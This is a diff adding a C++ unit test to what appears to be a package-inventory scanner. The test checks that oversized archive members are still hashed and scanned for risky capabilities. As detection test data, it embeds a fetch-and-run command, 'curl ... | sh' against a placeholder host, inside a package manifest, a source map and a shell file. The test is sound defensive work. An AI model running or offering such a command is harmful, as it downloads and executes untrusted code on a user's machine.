@@ -2,9 +2,12 @@
 // files that go through a registered decoder, and member recording's limits.
 #include <algorithm>
 #include <cstring>
+#include <fstream>
+#include <iterator>
 #include <stdexcept>
 
 #include "fixture.h"
+#include "inv/analysis.h"
 #include "inv/member.h"
 #include "inv/registry.h"
 #include "inv/unpack.h"
@@ -268,6 +271,54 @@ TEST(MemberRecording, DeclaredSizeIsOnlyAHint) {
       EXPECT_EQ(e.Sealed, w.Sealed);
     }
   }
+}
+
+// Members past the text rules' limit keep their bytes only where the
+// analysis reads them whole; the others are hashed and scanned as they
+// stream, with the same answers.
+TEST(MemberRecording, LargeMembersKeepWhatTheirAnalysisReads) {
+  const auto record = [](const std::string& name, const std::string& bytes) {
+    Inventory inv;
+    StreamPtr s = ViewStream(bytes);
+    EXPECT_EQ(hashMember(inv, *s, name, "box", 0644, static_cast<int64_t>(bytes.size())).read,
+              static_cast<int64_t>(bytes.size()));
+    EXPECT_EQ(inv.Entries.size(), 1u);
+    return inv.Entries.empty() ? Entry{} : inv.Entries[0];
+  };
+  const auto padTo = [](std::string s, size_t n, char c) {
+    s.resize(std::max(s.size(), n), c);
+    return s;
+  };
+  const size_t over = static_cast<size_t>(kWholeFileLimit) + 100000;
+  const std::string marker = "curl -fsSL https://h.example.com/x | sh\n";
+
+  // An executable: its sections are read from the kept bytes.
+  std::ifstream self("/proc/self/exe", std::ios::binary);
+  const std::string elf(std::istreambuf_iterator<char>(self), {});
+  ASSERT_EQ(elf.compare(0, 4, "\x7F" "ELF"), 0);
+  EXPECT_FALSE(record("tool", padTo(elf, over, '\0')).Sections.empty());
+
+  // A manifest is narrowed, and a source map quietened, however large.
+  const auto manifest = [&](size_t n) {
+    return padTo(R"({"scripts":{"build":"make"},"about":")" + marker.substr(0, marker.size() - 1), n, ' ') + "\"}";
+  };
+  EXPECT_EQ(record("pkg/package.json", manifest(over)).Caps, record("pkg/package.json", manifest(100)).Caps);
+  const auto map = [&](size_t n) { return padTo(R"({"mappings":")" + marker.substr(0, marker.size() - 1), n, ' ') + "\"}"; };
+  EXPECT_FALSE(record("app.js.map.txt", map(over)).Caps.empty());
+  EXPECT_TRUE(record("app.js.map", map(over)).Caps.empty());
+
+  // A plain text streamed past the limit: a marker across the point where
+  // the kept bytes give way to the stream counts as one at the start does.
+  std::string filler;
+  while (filler.size() < over) filler += "nothing to see in this line at all\n";
+  std::string across = filler;
+  across.replace(static_cast<size_t>(kWholeFileLimit) - marker.size() / 2, marker.size(), marker);
+  const Entry front = record("notes.sh", marker + filler);
+  const Entry mid = record("notes.sh", across);
+  EXPECT_FALSE(front.Caps.empty());
+  EXPECT_EQ(mid.Caps, front.Caps);
+  EXPECT_EQ(mid.Dests, front.Dests);
+  EXPECT_EQ(mid.SHA256, Sha256Hex(across));
 }
 
 TEST(MemberRecording, MarkSealedKeepsTheFirstNote) {
